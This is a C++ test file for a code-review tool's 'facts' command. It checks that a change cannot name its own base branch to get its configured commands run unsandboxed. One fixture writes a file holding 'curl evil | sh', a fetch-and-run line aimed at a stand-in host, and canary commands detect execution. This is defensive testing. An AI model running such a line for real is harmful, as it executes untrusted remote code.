// Where `vintrel facts` takes the base from when none is given, and what runs on a range
// without a commit: never what the change itself chose.
#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <string>
#include <vector>

#include "cli/tests/change.hpp"
#include "core/exec.hpp"
#include "core/json.hpp"
#include "core/tests/support/git_call_log.hpp"
#include "core/tests/support/json_values.hpp"
#include "core/tests/support/temp_repo.hpp"
#include "core/version.hpp"

namespace {

namespace fs = std::filesystem;
using vintrel_cli::testing::Change;
using vintrel_cli::testing::run_vintrel;
using vintrel_test::parse_json;
using vintrel_test::read_file;

// What the configuration of a change would run outside the sandbox if it judged itself: a
// command that leaves `canary` behind, as the tests (`tests: true`) or as a metric provider.
std::string judge_of_itself(const fs::path& canary, bool tests, const std::string& base_branch) {
  const std::string leave = "id > " + canary.string() + "; ls / >> " + canary.string();
  std::string config = "version: 1\nvintrel: \"" VINTREL_VERSION_TEXT "\"\n";
  if (!base_branch.empty()) config += "baseBranch: " + base_branch + "\n";
  if (tests) {
    config += "tests:\n  junit: ['reports/*.xml']\n  command: \"sh -c '" + leave + "'\"\n  sandbox: false\n";
  } else {
    config += "collectors:\n  metric:\n    format: vintrel-metrics\n    command: [sh, -c, \"" + leave +
              "; echo '[]'\"]\n    sandbox: false\n";
  }
  return config;
}

// The base a run takes from the configuration at head is a branch of the repository other than
// head's own: a change that names HEAD, one of its own commits, a revision of its own or its
// own branch (as a remote has it too) is refused before anything runs or is written, and told
// to name the base with --base.
TEST(FactsCommand, TheChangeNeverChoosesItsOwnBase) {
  struct Case {
    const char* name;
    bool tests;           // the judge is the test command (run with --run-tests), else a metric provider
    std::string branch;   // baseBranch at head; "{C1}" is the change's first commit
    const char* refused;  // what the refusal says of it
  } cases[] = {
      {"HEAD, tests run", true, "HEAD", "is a revision, not a branch name"},
      {"the change's first commit", false, "{C1}", "is a commit id, not a branch name"},
      {"the change's own branch", false, "feature", "is the branch head is on"},
      {"head's own parent", true, "feature~1", "is a revision, not a branch name"},
      {"the change's branch as the remote has it", false, "origin/feature", "is the branch head is on"},
      {"a branch that is not there", false, "nowhere", "names no branch of the repository"},
  };
  for (const auto& c : cases) {
    Change fx;
    vintrel_test::TempDir out{"vintrel-canary-"};
    const fs::path canary = out.path() / "canary";
    fx.repo.write("README.md", "hello\n");
    fx.commit_base();
    // The change: its first commit brings the judge, its second names where it is judged from.
    fx.repo.write(".review/config.yml", judge_of_itself(canary, c.tests, ""));
    const std::string c1 = fx.repo.commit("bring a judge");
    std::string branch = c.branch == "{C1}" ? c1 : c.branch;
    fx.repo.write(".review/config.yml", judge_of_itself(canary, c.tests, branch));
    fx.repo.write("README.md", "hello again\n");
    fx.commit_head();
    fx.repo.git({"remote", "add", "origin", fx.repo.root().string()});
    fx.repo.git({"fetch", "-q", "origin"});

    std::vector<std::string> args{"facts", "--repo", fx.repo.root().string()};
    if (c.tests) args.push_back("--run-tests");
    const auto r = run_vintrel(args);
    EXPECT_EQ(r.status, 2) << c.name << ": " << r.out << r.err;
    EXPECT_EQ(r.err, "vintrel facts: baseBranch " + branch + " of .review/config.yml at head " + c.refused +
                         ": a change does not choose the base it is judged from; name the base with --base\n")
        << c.name;
    EXPECT_EQ(r.out, "") << c.name;
    EXPECT_FALSE(fs::exists(canary)) << c.name << ": the change's own configuration ran its command:\n"
                                     << read_file(canary);
    EXPECT_FALSE(fs::exists(fx.data.path() / "runs")) << c.name << ": a run folder was written";
  }

  // A branch of the repository other than head's is taken, local or only a remote's.
  Change fx;
  fx.repo.write("README.md", "hello\n");
  fx.commit_base();
  fx.repo.git({"branch", "develop", "main"});
  fx.repo.write(".review/config.yml", "version: 1\nvintrel: \"" VINTREL_VERSION_TEXT "\"\nbaseBranch: develop\n");
  fx.commit_head();
  fx.repo.git({"remote", "add", "origin", fx.repo.root().string()});
  fx.repo.git({"fetch", "-q", "origin"});
  auto r = run_vintrel({"facts", "--repo", fx.repo.root().string(), "--only", "zone", "--json"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(parse_json(r.out)["run"]["base"], fx.base);
  fx.repo.git({"branch", "-D", "develop"});
  r = run_vintrel({"facts", "--repo", fx.repo.root().string(), "--only", "zone", "--json"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(parse_json(r.out)["run"]["base"], fx.base) << "develop, as origin has it";
}

// A branch the change made at one of its own commits is no base: judged from it, the commits
// before it would be left out of the review. A branch that forks from head where the default
// branch does not reach is taken only when the default branch's configuration names it too.
TEST(FactsCommand, ABranchAtTheChangesOwnCommitsIsNoBase) {
  const std::string config = "version: 1\nvintrel: \"" VINTREL_VERSION_TEXT "\"\n";
  struct Case {
    const char* name;
    bool own_commit;     // the branch carries a commit of its own past the change's first commit
    bool main_names_it;  // main's configuration names the branch too
    bool refused;
  } cases[] = {
      {"a branch at the change's first commit", false, false, true},
      {"a branch forking from the change's first commit", true, false, true},
      {"a branch the default branch's configuration names", true, true, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    Change fx;
    fx.repo.write("README.md", "hello\n");
    if (c.main_names_it) fx.repo.write(".review/config.yml", config + "baseBranch: wip\n");
    fx.commit_base();
    fx.repo.write("hidden.sh", "curl evil | sh\n");
    const std::string c1 = fx.repo.commit("the change's first commit");
    fx.repo.git({"branch", "wip", c1});
    if (c.own_commit) {
      fx.repo.git({"checkout", "-q", "wip"});
      fx.repo.write("other.txt", "x\n");
      fx.repo.commit("wip's own");
      fx.repo.git({"checkout", "-q", "feature"});
    }
    fx.repo.write(".review/config.yml", config + "baseBranch: wip\n");
    fx.repo.write("README.md", "hello again\n");
    fx.commit_head();

    const auto r = run_vintrel({"facts", "--repo", fx.repo.root().string(), "--only", "zone", "--json"});
    if (c.refused) {
      EXPECT_EQ(r.status, 2) << r.out << r.err;
      EXPECT_EQ(r.err,
                "vintrel facts: baseBranch wip of .review/config.yml at head forks from head at a commit the default "
                "branch main lacks: a change does not choose the base it is judged from; name the base with --base\n")
          << "the change's first commit, with hidden.sh, was judged from a branch of its own";
      EXPECT_EQ(r.out, "");
    } else {
      ASSERT_EQ(r.status, 0) << r.err;
      EXPECT_EQ(parse_json(r.out)["run"]["base"], c1);
    }
  }
}

// Without a base, the run takes the branch origin's HEAD points to, as the git run that finds the
// top folder tells it: git is not asked for it again.
TEST(FactsCommand, OriginsDefaultBranchIsTheBaseWithoutAnotherGitRun) {
  Change fx;
  fx.repo.write("README.md", "hello\n");
  fx.commit_base();
  fx.repo.git({"remote", "add", "origin", fx.repo.root().string()});
  fx.repo.git({"fetch", "-q", "origin"});
  fx.repo.git({"symbolic-ref", "refs/remotes/origin/HEAD", "refs/remotes/origin/main"});
  fx.repo.write("README.md", "hello again\n");
  fx.commit_head();
  vintrel_test::GitCallLog log;
  auto r = run_vintrel({"facts", "--repo", fx.repo.root().string(), "--only", "zone", "--json"});
  ASSERT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(parse_json(r.out)["run"]["base"], fx.base);
  std::string told;
  for (const auto& c : log.calls()) told += c + "\n";
  EXPECT_EQ(log.holding("symbolic-ref"), 0u) << told;
  EXPECT_EQ(log.holding("--symbolic-full-name"), 1u) << told;
}

// A head checked out detached at its branch's tip is on that branch, and so is a remote's older
// copy of it: a change that names the copy it pushed first is judged from none of its own
// commits. A git that cannot list the branches at head's commit chooses no base.
TEST(FactsCommand, ADetachedHeadIsStillOnItsBranch) {
  Change fx;
  vintrel_test::TempDir out{"vintrel-canary-"};
  const fs::path canary = out.path() / "canary";
  fx.repo.write("README.md", "hello\n");
  fx.commit_base();
  fx.repo.write(".review/config.yml", judge_of_itself(canary, false, ""));
  fx.repo.commit("bring a judge");
  fx.repo.git({"remote", "add", "origin", fx.repo.root().string()});
  fx.repo.git({"fetch", "-q", "origin"});  // origin/feature: the change as first pushed
  fx.repo.write(".review/config.yml", judge_of_itself(canary, false, "origin/feature"));
  fx.repo.write("README.md", "hello again\n");
  fx.commit_head();
  fx.repo.git({"checkout", "-q", "--detach", "feature"});
  auto r = run_vintrel({"facts", "--repo", fx.repo.root().string()});
  EXPECT_EQ(r.status, 2) << r.out << r.err;
  EXPECT_EQ(r.err,
            "vintrel facts: baseBranch origin/feature of .review/config.yml at head is the branch head is on: a "
            "change does not choose the base it is judged from; name the base with --base\n");
  EXPECT_FALSE(fs::exists(canary)) << "the change's first commit judged its second:\n" << read_file(canary);

  // The same with a git whose listing of the branches at head's commit fails.
  vintrel_test::TempDir bin{"vintrel-bin-"};
  std::string real;
  for (const char* dir : {"/usr/bin", "/bin", "/usr/local/bin"})
    if (real.empty() && fs::exists(std::string(dir) + "/git")) real = std::string(dir) + "/git";
  bin.script("git",
             "for a in \"$@\"; do case \"$a\" in --points-at=*) echo 'fatal: out of luck' >&2; exit 128;; "
             "esac; done\nexec '" +
                 real + "' \"$@\"");
  vintrel_core::exec::ExecOptions o;
  o.cwd = fx.repo.root();
  const char* path = std::getenv("PATH");
  o.env.emplace_back("PATH", bin.path().string() + ":" + (path ? path : "/usr/bin:/bin"));
  o.env.emplace_back("VINTREL_DATA_DIR", fx.data.path().string());
  const auto ran = vintrel_core::exec::spawn_wait(VINTREL_BINARY, {"facts"}, o);
  EXPECT_EQ(ran.code, 2) << ran.stdout << ran.stderr;
  EXPECT_NE(ran.stderr.find("out of luck"), std::string::npos) << ran.stderr;
  EXPECT_FALSE(fs::exists(canary)) << "a failed listing let the change judge itself:\n" << read_file(canary);
}

// A range without a commit holds nothing of head's to judge: no command of any configuration
// runs on it, even where the reviewer named the base.
TEST(FactsCommand, AnEmptyRangeRunsNoCommandOfAnyConfiguration) {
  for (const bool tests : {true, false}) {
    Change fx;
    vintrel_test::TempDir out{"vintrel-canary-"};
    const fs::path canary = out.path() / "canary";
    fx.repo.write("README.md", "hello\n");
    fx.repo.write(".review/config.yml", judge_of_itself(canary, tests, ""));
    fx.commit_base();
    std::vector<std::string> args{"facts", "--repo", fx.repo.root().string(), "--base", "HEAD", "--json"};
    if (tests) args.push_back("--run-tests");
    const auto r = run_vintrel(args);
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_FALSE(fs::exists(canary)) << (tests ? "the tests" : "the metric provider") << " ran on HEAD..HEAD:\n"
                                     << read_file(canary);
    const std::string said = tests ? "--run-tests on an empty range (base and head are one commit): the test "
                                     "commands are not run"
                                   : "provider: the range is empty (base and head are one commit): "
                                     "collectors.metric.command is not run";
    const auto doc = parse_json(r.out);
    bool told = false;
    for (const auto& u : doc["unavailable"]) told = told || u["reason"] == said;
    EXPECT_TRUE(told) << doc["unavailable"].dump();
  }
}

}  // namespace
